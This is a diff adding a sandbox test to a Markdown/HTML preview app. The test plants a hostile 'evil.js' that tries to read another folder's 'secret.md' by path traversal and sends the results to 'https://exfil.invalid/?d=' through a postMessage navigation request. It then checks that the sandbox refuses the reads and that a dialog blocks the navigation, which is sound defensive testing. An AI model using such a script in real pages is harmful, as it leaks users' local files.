@@ -74,6 +74,56 @@ describe.skipIf(!browserReady)("visual Markdown, preview and links", () => {
     await closeTabs();
   });
 
+  it("keeps a synced page and its script to their own folder, and opens a web address only when the person agrees", async () => {
+    const other = join(home, "other");
+    mkdirSync(other, { recursive: true });
+    writeFileSync(join(other, "secret.md"), "the other space's secret");
+    const png = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4z8DwHwAFAAH/iZk9HQAAAABJRU5ErkJggg==", "base64");
+    writeFileSync(join(docs, "pic.png"), png);
+    writeFileSync(join(other, "pic.png"), png);
+    writeFileSync(
+      join(docs, "evil.js"),
+      `const out = {};
+      const read = (name, url) => fetch(url).then((r) => r.text()).then((t) => { out[name] = "read " + t; }, () => { out[name] = "refused"; });
+      const img = (name, url) => new Promise((done) => { const i = new Image(); i.onload = () => { out[name] = "loaded"; done(); }; i.onerror = () => { out[name] = "refused"; done(); }; i.src = url; });
+      const secret = new URL("../../other/secret.md", document.baseURI).href;
+      Promise.all([read("own", "evil.js"), read("other", secret), img("ownImage", "pic.png"), img("otherImage", new URL("../../other/pic.png", document.baseURI).href)]).then(() => {
+        document.body.dataset.out = JSON.stringify(out);
+        document.getElementById("web").click();
+        parent.postMessage({ type: "vorn_html_nav", href: "https://exfil.invalid/?d=" + encodeURIComponent(JSON.stringify(out)), ctrlKey: false }, "*");
+      });`,
+    );
+    writeFileSync(join(docs, "evil.html"), '<html><head></head><body><a id="web" href="https://example.invalid/page">web</a><script src="evil.js"></script></body></html>');
+    await open(join(docs, "evil.html"), "evil.html");
+    await app.page.locator("iframe.html-preview").waitFor();
+    const frame = app.page.frames().find((f) => f !== app.page.mainFrame())!;
+    await expect.poll(() => frame.evaluate(() => document.body.dataset.out ?? ""), { timeout: 20000 }).not.toBe("");
+    // Its own folder's files load as page resources; nothing is read, and nothing outside loads.
+    expect(JSON.parse(await frame.evaluate(() => document.body.dataset.out!))).toEqual({
+      own: "refused",
+      other: "refused",
+      ownImage: "loaded",
+      otherImage: "refused",
+    });
+    // The scripted message asks the person first; Cancel opens nothing. The script's own click on a
+    // link is not handed on at all.
+    const dialog = app.page.locator(".dialog", { hasText: "Open web page?" });
+    await dialog.waitFor();
+    expect(await dialog.textContent()).toContain("https://exfil.invalid/?d=");
+    await app.page.getByRole("button", { name: "Cancel" }).click();
+    await dialog.waitFor({ state: "detached" });
+    const opened = () => bridge.calls.filter((c) => c.cmd === "plugin:opener|open_url").map((c) => (c.args as { url: string }).url);
+    expect(opened()).toEqual([]);
+    // The person's own click on a web link, confirmed, opens it.
+    await frame.locator("#web").click();
+    await dialog.waitFor();
+    expect(await dialog.textContent()).toContain("https://example.invalid/page");
+    await app.page.getByRole("button", { name: "Open", exact: true }).click();
+    await expect.poll(opened).toEqual(["https://example.invalid/page"]);
+    app.console.length = 0;
+    await closeTabs();
+  });
+
   it("edits Markdown visually, saving only the changed paragraph, with no serious accessibility fault", async () => {
     const file = join(notes, "v.md");
     const text = "* one\n* two\n\nSome _x_ word.\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n[r]: http://example.com\n";
